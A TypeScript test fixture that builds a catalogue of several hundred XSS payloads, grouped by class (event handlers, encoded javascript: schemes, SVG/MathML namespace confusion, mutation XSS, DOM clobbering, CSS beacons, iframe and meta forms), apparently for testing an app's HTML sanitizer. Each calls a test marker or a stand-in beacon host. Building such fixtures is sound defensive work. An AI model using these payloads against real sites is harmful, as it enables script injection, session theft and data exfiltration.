// Hostile post texts, by class. In each, X stands for the call that reports a run to the test page
// (`__pwned(<id>)`), and B for an address on the beacon host, which the page must never reach.
// Some call alert, print or the network instead, as a real attacker would.

export const BEACON_HOST = 'beacon.melodune.test';

/**
 * These strings are the keys that TABLE pairs with texts and that byClass groups by. The compiler
 * rejects a misspelt class in TABLE, but it does not notice one that has no row there: such a
 * class gets no payloads and no entry in the map.
 */
export type PayloadClass =
  | 'script and event-handler forms'
  | 'URL schemes and their encodings'
  | 'SVG and MathML namespace confusion'
  | 'mutation XSS'
  | 'template, noscript and xmp forms'
  | 'DOM clobbering'
  | 'CSS and style forms'
  | 'srcdoc, iframe, object, embed, form, base and meta forms';

/**
 * One text ready for use, with its placeholders already filled in. byClass hands out the same
 * objects that PAYLOADS holds, so changing one changes it for both.
 */
export interface Payload {
  /**
   * The position in PAYLOADS, counted from 0 across all classes, so PAYLOADS[id] is the payload
   * with that id. It is also written into the text's call or beacon path, if it has one, which
   * lets a report be traced back. Adding a text in the middle of a list shifts the ids after it.
   */
  id: number;
  kind: PayloadClass;
  /**
   * Raw markup, not escaped for any context. Some texts hold neither a call nor a beacon address,
   * such as the named images and the overlay paragraph, so silence from the page says nothing
   * about whether those were kept.
   */
  text: string;
}

/** Elements with the event each fires on its own, or on a tap. */
const HANDLER_TAGS: [tag: string, event: string, content?: string][] = [
  ['img src=x', 'onerror'],
  ['image src=x', 'onerror'],
  ['svg', 'onload'],
  ['body', 'onload'],
  ['details open', 'ontoggle', '<summary>s</summary>'],
  ['input autofocus', 'onfocus'],
  ['select autofocus', 'onfocus'],
  ['textarea autofocus', 'onfocus'],
  ['button autofocus', 'onfocus', 'b'],
  ['x contenteditable autofocus', 'onfocusin', 'x'],
  ['video src=x', 'onerror'],
  ['audio src=x', 'onerror'],
  ['video><source src=x', 'onerror'],
  ['iframe', 'onload'],
  ['object data=x', 'onerror'],
  ['embed src=x', 'onload'],
  ['marquee', 'onstart', 'm'],
  ['style', 'onload'],
  ['link rel=stylesheet href=x', 'onerror'],
  ['script src=x', 'onerror'],
  ['div style="animation-name:spin"', 'onanimationstart', 'd'],
  ['div popover id=p', 'onbeforetoggle', 'd'],
  ['p', 'onclick', 'tap'],
  ['a', 'onmouseover', 'hover'],
  ['b', 'onpointerenter', 'b'],
  ['span', 'onauxclick', 's'],
  ['table background=x', 'onerror'],
  ['td', 'onclick', 'c'],
  ['li', 'onwheel', 'l'],
  ['h2', 'onscroll', 'h'],
  ['br', 'onclick'],
  ['hr', 'onmouseenter'],
  ['frameset', 'onload'],
  ['body', 'onpageshow'],
  ['svg><animate', 'onbegin', ''],
];

/**
 * Spelling matters here down to the whitespace. The form feed in the sixth text counts as a space
 * to the HTML parser, and in the fourth the script ends at the first closing tag although
 * JavaScript would see an open comment. The doubled backslashes leave the escapes for the page's
 * own script parser, which reads them as underscores. Two texts spell the call without X and carry
 * a literal 0, which PAYLOADS swaps for the id.
 */
const SCRIPT_FORMS = [
  '<script>X</script>',
  '<SCRIPT>X</SCRIPT>',
  '<script type="module">X</script>',
  '<script>/*</script>*/X</script>',
  '<scr<script>ipt>X</scr</script>ipt>',
  '<script\fsrc="data:,X"></script>',
  '<script src="data:text/javascript,X"></script>',
  '<script>\\u005f\\u005fpwned(0)</script>',
  '<img src=x oNeRrOr=X>',
  '<img src=x onerror="X">',
  "<img src=x onerror='X'>",
  '<img src=x onerror=`X`>',
  '<img/src=x/onerror=X>',
  '<img src=x onerror\n=X>',
  '<img src=x onerror  =  X >',
  '<img src=x onerror=&#95;&#95;pwned&#40;0&#41;>',
  '<img src=x onerror=eval(atob("B64CALL"))>',
  '<img src=x onerror=alert(1)>',
  '<img src=x onerror=print()>',
  '<img src=x onerror=top.X>',
  '<img src=x onerror=fetch("//B")>',
  '<img src=x onerror=navigator.sendBeacon("//B")>',
  '<img src=x onerror=location="javascript:X">',
  '<img """><script>X</script>">',
  '<img src="x" alt="a" onerror=X/>',
  '<svg/onload=X>',
  '<body/onload=X>',
  '<div onclick="X">tap</div>',
  '<input onfocus=X autofocus>',
  '<a href="https://melodune.example/" onclick="X">link</a>',
];

/**
 * The HTML parser decodes character references before the URL is read, and the URL parser then
 * ignores case, drops leading blanks and removes tabs and newlines. So a comparison of the raw
 * text with "javascript:" misses most of the spellings that still resolve to it. In the form with
 * %0a, the decoded newline ends the // comment, and the call after it is live code. The last few
 * schemes carry no call.
 */
const SCHEMES = [
  'javascript:X',
  'JaVaScRiPt:X',
  ' javascript:X',
  'java\tscript:X',
  'java&#x09;script:X',
  'java&#10;script:X',
  '&#106;avascript:X',
  '&#x6A;&#x61;&#x76;&#x61;script:X',
  'javascript&colon;X',
  'javascript&#58;X',
  '&#0000106avascript:X',
  'javascript://%0aX',
  'javascript:/**/X',
  'vbscript:X',
  'data:text/html,<script>X</script>',
  'data:text/html;base64,B64SCRIPT',
  'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="X"/>',
  'blob:https://melodune.example/0f0c',
  'file:///etc/passwd',
  'mailto:someone@melodune.example',
  'about:blank',
  'jar:https://melodune.example/a.jar!/',
];

/**
 * The scheme is pasted in as it stands. Escaping it here would turn &#x09; into &amp;#x09;, which
 * the parser reads as plain text rather than a tab, and the encoded spellings would no longer be
 * tested. The xlink:href form is there because an SVG link can take its address from that
 * attribute as well as from href.
 */
const URL_ATTRIBUTES = [
  (url: string) => `<a href="${url}">link</a>`,
  (url: string) => `<img src="${url}">`,
  (url: string) => `<iframe src="${url}"></iframe>`,
  (url: string) => `<form action="${url}"><button>go</button></form>`,
  (url: string) => `<svg><a xlink:href="${url}"><text y="10">svg link</text></a></svg>`,
  (url: string) => `<area href="${url}">`,
];

/**
 * The same tag parses differently by namespace. Inside svg, style is not raw text, so an img
 * within it becomes a real element, and as an HTML tag it also ends the svg. Within title, desc,
 * foreignObject, mi, mtext and annotation-xml with an HTML encoding, the parser returns to HTML
 * rules without leaving the outer element. The data address in the use element is percent-encoded
 * so that its inner quotes do not end the attribute.
 */
const SVG_MATH = [
  '<svg><script>X</script></svg>',
  '<svg><script href="data:,X"/></svg>',
  '<svg><a xlink:href="javascript:X"><text y="10">t</text></a></svg>',
  '<svg><a><animate attributeName="href" values="javascript:X"/><text y="10">t</text></a></svg>',
  '<svg><set attributeName="onmouseover" to="X"/></svg>',
  '<svg><foreignObject><img src=x onerror=X></foreignObject></svg>',
  '<svg><style><img src=x onerror=X></style></svg>',
  '<svg><title><img src=x onerror=X></title></svg>',
  '<svg><desc><img src=x onerror=X></desc></svg>',
  '<svg><image href="x" onerror="X"/></svg>',
  '<svg><use href="data:image/svg+xml,%3Csvg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22%3E%3Cimage href=%221%22 onerror=%22X%22/%3E%3C/svg%3E#x"/></svg>',
  '<svg><discard onbegin=X></svg>',
  '<svg><animate onbegin=X attributeName=x dur=1s>',
  '<svg><iframe onload=X></iframe></svg>',
  '<svg><p><style><img src=x onerror=X></style></p></svg>',
  '<math href="javascript:X">m</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:X">m</maction></math>',
  '<math><mi xlink:href="javascript:X">m</mi></math>',
  '<math><mtext><table><mglyph><style><img src=x onerror=X></style></mglyph></table></mtext></math>',
  '<math><mi><svg><img src=x onerror=X></svg></mi></math>',
  '<math><annotation-xml encoding="text/html"><img src=x onerror=X></annotation-xml></math>',
  '<math><annotation-xml encoding="application/xhtml+xml"><style><img src=x onerror=X></style></annotation-xml></math>',
  '<svg><foreignObject><math><mi><style><img src=x onerror=X>',
  '<svg xmlns="http://www.w3.org/1999/xhtml"><img src=x onerror=X></svg>',
  '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">X</handler></svg>',
  '<svg><feImage href="javascript:X"/></svg>',
  '<svg><a href="javascript:X"><circle r="40"/></a></svg>',
];

/**
 * These give one tree when first parsed and may give another when the result is written out and
 * parsed again, or parsed with scripting on. In the first, a parser without scripting sees a
 * harmless title attribute. With scripting on, noscript holds raw text that ends inside that
 * attribute, and the img after it becomes an element. The unclosed and misnested tags are part of
 * the test: balancing them changes the tree.
 */
const MUTATION = [
  '<noscript><p title="</noscript><img src=x onerror=X>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=X>',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=X&gt;">',
  '<svg></p><style><a id="</style><img src=1 onerror=X>">',
  '<svg><p><style><img src=x onerror=X>',
  '<a title="&lt;/a&gt;&lt;img src=x onerror=X&gt;">t</a>',
  '<div title="</div><img src=x onerror=X>">d</div>',
  '<textarea></textarea><img src=x onerror=X>',
  '<title><img src=x onerror=X></title>',
  '<table><td><svg><style><img src=x onerror=X>',
  '<select><template><style><img src=x onerror=X></style></template></select>',
  '<!--><img src=x onerror=X>-->',
  '<!-- --!><img src=x onerror=X>-->',
  '<![CDATA[><img src=x onerror=X>]]>',
  '<?xml ?><img src=x onerror=X>',
  '<style><style/><img src=x onerror=X>',
  '<table><caption><svg><style><img src=x onerror=X>',
  '<a href="https://melodune.example/&lt;/a&gt;&lt;img src=x onerror=X&gt;">x</a>',
  '<img alt="`><img src=x onerror=X>">',
  '<p id="</p><img src=x onerror=X>">p</p>',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=X>"></style></h1>',
  '<svg><style>&lt;img src=x onerror=X&gt;</style></svg>',
  '<div><table><svg><foreignobject><p><style><img src=x onerror=X></style></p></foreignobject></svg></table></div>',
  '<form><input name="x"><img src=x onerror=X></form>',
  '<b><p>x</b><img src=x onerror=X></p>',
  '<xss></xss><img src=x onerror=X>',
  '<keygen><img src=x onerror=X>',
  '<option><style></option></select><img src=x onerror=X></style>',
];

/**
 * Not all of these are inert: some place the image inside an element whose content is text or a
 * separate fragment, others right after its closing tag. The seventh depends on the parser: with
 * scripting, noscript ends at its closing tag and the image is live; without it, the open style
 * swallows the rest.
 */
const INERT = [
  '<template><img src=x onerror=X></template>',
  '<template><script>X</script></template>',
  '<template><template><img onerror=X src=x></template></template>',
  '<div><template shadowrootmode="open"><img src=x onerror=X></template></div>',
  '<div><template shadowroot="open"><slot></slot><img src=x onerror=X></template></div>',
  '<noscript><img src=x onerror=X></noscript>',
  '<noscript><style></noscript><img src=x onerror=X>',
  '<xmp><img src=x onerror=X></xmp>',
  '<xmp></xmp><img src=x onerror=X>',
  '<noembed><img src=x onerror=X></noembed>',
  '<noframes><img src=x onerror=X></noframes>',
  '<plaintext><img src=x onerror=X>',
  '<listing><img src=x onerror=X></listing>',
  '<iframe><img src=x onerror=X></iframe>',
  '<textarea><img src=x onerror=X></textarea>',
  '<title></title><img src=x onerror=X>',
  '<noscript><p>x</p></noscript><img src=x onerror=X>',
  '<template><style><img src=x onerror=X></style></template>',
  '<xmp><script>X</script></xmp>',
  '<template><a href="javascript:X">t</a></template>',
];

/** Globals and properties the app, Ionic, Lit and DOMPurify read, which a named element could shadow. */
const CLOBBERED_NAMES = [
  'currentScript',
  'getElementById',
  'querySelector',
  'createElement',
  'body',
  'cookie',
  'defaultView',
  'implementation',
  'attributes',
  'nodeName',
  'parentNode',
  'ownerDocument',
  'Ionic',
  'litHtmlPolyfillSupport',
  'reactiveElementVersions',
  'trustedTypes',
  'Sanitizer',
  'DOMPurify',
  'Capacitor',
  '__name',
  '__pwned',
  'localStorage',
  'ion-app',
  'md-lyrics',
];

/**
 * A browser exposes a named image as a property of document, and a form's inputs as properties of
 * the form, so an input named "attributes" hides the form's real attribute list from code that
 * walks it. The slice takes the first twelve names, up to ownerDocument, which are properties of
 * documents or nodes. A name inserted among them pushes the last one out of the form variants.
 * With 24 names this makes 24 images, 12 forms and 6 single texts.
 */
const CLOBBERING = [
  ...CLOBBERED_NAMES.map((name) => `<img name="${name}" src="https://melodune.example/i.png">`),
  ...CLOBBERED_NAMES.slice(0, 12).map(
    (name) => `<form id="${name}"><input name="attributes"><input id="${name}"></form>`,
  ),
  '<a id="config" href="javascript:X">c</a><a id="config" name="url" href="javascript:X">c</a>',
  '<a id="defaultAvatar">d</a><a id="defaultAvatar" name="avatar" href="cid:&quot;onerror=X//">d</a>',
  '<embed name="Capacitor" src="data:,X">',
  '<object name="OneSignal" data="data:,X"></object>',
  '<img id="__proto__"><img id="constructor">',
  '<div id="e2e-offline">x</div>',
];

/**
 * Three kinds of effect are mixed here: a request to the beacon, a call, and a plain change of
 * look, such as hiding .md-lyrics or covering the screen, which reports nothing by itself. The
 * attribute selector would load its address only because the input beside it has a value starting
 * with "a". In the custom property text, the address reaches background through var.
 */
const CSS = [
  '<style>@import url(//B);</style>',
  '<style>*{background:url(//B)}</style>',
  '<style>@font-face{font-family:x;src:url(//B)}body{font-family:x}</style>',
  '<style>.md-lyrics{display:none}</style>',
  '<style>ion-app{visibility:hidden}</style>',
  '<div style="background-image:url(//B)">d</div>',
  '<div style="background:url(javascript:X)">d</div>',
  '<div style="width:expression(X)">d</div>',
  '<div style="behavior:url(//B)">d</div>',
  '<div style="-moz-binding:url(//B#x)">d</div>',
  '<p style="position:fixed;inset:0;z-index:99999;background:red">overlay</p>',
  '<img src="https://melodune.example/i.png" style="list-style:url(//B)">',
  '<link rel="stylesheet" href="//B">',
  '<link rel="prefetch" href="//B">',
  '<link rel="preload" as="script" href="//B">',
  '<svg><style>@import url(//B);</style></svg>',
  '<style>input[value^=a]{background:url(//B)}</style><input value="abc">',
  '<div style="animation:spin 1s" onanimationstart=X>d</div>',
  '<style>@keyframes x{}</style><div style="animation-name:x" onanimationend=X>d</div>',
  '<b style="font-family:\'x\';src:url(//B)">b</b>',
  '<div style="--x:url(//B);background:var(--x)">d</div>',
  '<table background="//B"><tr><td>t</td></tr></table>',
];

/**
 * Code in a frame runs with the frame's own globals, so these texts say parent.X to reach the
 * function on the test page. The entities in the second srcdoc are decoded with the attribute,
 * which makes it ordinary markup for the inner document. One button stands outside its form and is
 * tied to it by id, so looking only at a form's descendants would pass it by.
 */
const FRAMES = [
  '<iframe srcdoc="<script>parent.X</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.X&gt;"></iframe>',
  '<iframe src="javascript:parent.X"></iframe>',
  '<iframe src="data:text/html,<script>parent.X</script>"></iframe>',
  '<iframe src="//B"></iframe>',
  '<object data="javascript:X"></object>',
  '<object data="data:text/html,<script>parent.X</script>"></object>',
  '<object type="text/html" data="//B"></object>',
  '<embed src="javascript:X">',
  '<embed src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22parent.X%22/>">',
  '<embed src="//B">',
  '<form action="javascript:X"><button>go</button></form>',
  '<form><button formaction="javascript:X">go</button></form>',
  '<form id="f"></form><button form="f" formaction="javascript:X">go</button>',
  '<form action="//B" method="post"><input type="submit"></form>',
  '<input type="image" src="x" onerror="X">',
  '<isindex action="javascript:X" type="image">',
  '<base href="javascript:X//">',
  '<base href="https://B/">',
  '<meta http-equiv="refresh" content="0;url=javascript:X">',
  '<meta http-equiv="refresh" content="0;url=https://B/">',
  '<meta http-equiv="Content-Security-Policy" content="script-src \'none\'">',
  '<meta http-equiv="set-cookie" content="pwned=1">',
  '<meta name="theme-color" content="#000">',
  '<a href="https://melodune.example/" ping="https://B/">ping</a>',
  '<a href="https://melodune.example/" target="_top">top</a>',
  '<frameset onload=X><frame src="javascript:parent.X"></frameset>',
  '<portal src="//B"></portal>',
  '<applet code="x.class" codebase="//B"></applet>',
  '<object><param name="src" value="javascript:X"></object>',
];

/**
 * Row order sets the ids: the first class has 30 written forms and two for each of the 35 handler
 * tags, ids 0 to 99. The URL class follows with 22 schemes in 6 attributes, ids 100 to 231,
 * keeping the six uses of one scheme together.
 */
const TABLE: [PayloadClass, string[]][] = [
  [
    'script and event-handler forms',
    [
      ...SCRIPT_FORMS,
      ...HANDLER_TAGS.flatMap(([tag, event, content]) => {
        // Undefined content means no closing tag, while an empty string still asks for one. The
        // name to close is what stands before the first blank or ">", so "svg><animate" with empty
        // content gives <svg><animate onbegin=X></svg>, the handler landing on the inner tag and
        // the outer one being closed.
        const close = content === undefined ? '' : `${content}</${tag.split(/[\s>]/)[0]}>`;
        return [`<${tag} ${event}=X>${close}`, `<${tag} ${event}="X" onclick="X">${close}`];
      }),
    ],
  ],
  ['URL schemes and their encodings', SCHEMES.flatMap((scheme) => URL_ATTRIBUTES.map((a) => a(scheme)))],
  ['SVG and MathML namespace confusion', SVG_MATH],
  ['mutation XSS', MUTATION],
  ['template, noscript and xmp forms', INERT],
  ['DOM clobbering', CLOBBERING],
  ['CSS and style forms', CSS],
  ['srcdoc, iframe, object, embed, form, base and meta forms', FRAMES],
];

/** Every payload with its id, the call it makes and the beacon address filled in. */
export const PAYLOADS: Payload[] = TABLE.flatMap(([kind, texts]) =>
  texts.map((text) => ({ kind, text })),
).map(({ kind, text }, id) => {
  // X is replaced first because the base64 of this call itself begins with X, and a later pass
  // would break it. Every capital X in a text is taken as the placeholder, so new texts must not
  // use one otherwise. Text 8 ends up with oNeRrOr=__pwned(8), and text 20 fetches
  // //beacon.melodune.test/20, so a request names its payload by its path. The host's lowercase b
  // keeps the //B pass from matching addresses already filled in.
  const call = `__pwned(${id})`;
  return {
    id,
    kind,
    text: text
      .replaceAll('X', call)
      .replaceAll('B64CALL', btoa(call))
      .replaceAll('B64SCRIPT', btoa(`<script>parent.${call}</script>`))
      .replaceAll('pwned(0)', `pwned(${id})`)
      .replaceAll('&#40;0&#41;', `&#40;${id}&#41;`)
      .replaceAll('https://B/', `https://${BEACON_HOST}/${id}/`)
      .replaceAll('//B', `//${BEACON_HOST}/${id}`),
  };
});

/** The payloads of each class, in table order. */
export function byClass(): Map<PayloadClass, Payload[]> {
  // Built anew on each call, so a caller may alter the map and its arrays without affecting other
  // callers.
  const classes = new Map<PayloadClass, Payload[]>();
  // The first payload of a class finds no entry and starts from an empty array. A Map keeps the
  // order of first insertion, which is why the classes come out in table order, with ids ascending
  // inside each.
  for (const p of PAYLOADS) classes.set(p.kind, [...(classes.get(p.kind) ?? []), p]);
  return classes;
}
